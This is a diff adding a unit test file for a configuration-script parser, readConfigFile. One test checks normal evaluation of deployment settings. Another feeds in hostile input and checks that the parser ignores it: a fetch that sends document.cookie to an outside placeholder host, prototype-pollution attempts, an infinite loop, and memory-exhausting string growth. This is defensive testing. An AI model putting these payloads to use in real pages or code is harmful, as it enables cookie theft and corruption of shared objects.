@@ -1,0 +1,69 @@
+import { expect, test, vi } from 'vitest';
+
+import { readConfigFile } from './configFile';
+
+test('what deployments write is worked out', () => {
+    const config = readConfigFile(`
+        /* A deployment */
+        var subdomain = 'Blue.';
+        var interfaceName = typeof interfaceConfig === 'undefined' ? 'none' : interfaceConfig.NAME;
+        if (subdomain) {
+            subdomain = subdomain.substr(0, subdomain.length - 1).split('.').join('_').toLowerCase() + '.';
+        }
+        var config = {
+            hosts: { domain: 'meet.example', muc: 'conference.' + subdomain + 'meet.example' },
+            bosh: '//meet.example/' + subdomain + 'http-bind',
+            'p2p': { enabled: true, stunServers: [{ urls: \`stun:\${'meet.example'}:443\` }] },
+            limit: -1 * 60,
+            interfaceName,
+            // testing: {},
+        };
+        config.p2p.enabled = !config.p2p.enabled;
+        config['analytics'] = config.analytics || {};
+        config.analytics.disabled = true;
+        window.config.late = true;
+        config.region ??= 'eu'
+    `);
+
+    expect(config).toEqual({
+        hosts: { domain: 'meet.example', muc: 'conference.blue.meet.example' },
+        bosh: '//meet.example/blue.http-bind',
+        p2p: { enabled: false, stunServers: [{ urls: 'stun:meet.example:443' }] },
+        limit: -60,
+        interfaceName: 'none',
+        analytics: { disabled: true },
+        late: true,
+        region: 'eu'
+    });
+});
+
+test('what would have to be run is left out, and said', () => {
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
+    const config = readConfigFile(`
+        fetch('https://elsewhere.example/' + document.cookie);
+        var config = {
+            a: 1,
+            now: Date.now(),
+            hook: function () { return this; },
+            __proto__: { polluted: true },
+            ['constructor']: 2
+        };
+        config.constructor.prototype.polluted = true;
+        for (;;) {}
+        ({}).__proto__.polluted = true;
+        config.text = 'x'; ${'config.text += config.text;'.repeat(40)}
+    `);
+
+    expect(Object.keys(config)).toEqual(['a', 'text']);
+    expect(config.text.length).toBeLessThan(200_000);
+    expect(({} as any).polluted).toBeUndefined();
+    expect(warn.mock.calls[0].join(' ')).toContain('line 2 ');
+    warn.mockRestore();
+});
+
+test.each(['<!DOCTYPE html><html></html>', 'var config = 5;', 'var other = {};', 'var config = {'])(
+    '%s is no configuration',
+    source => {
+        expect(() => readConfigFile(source)).toThrow();
+    }
+);
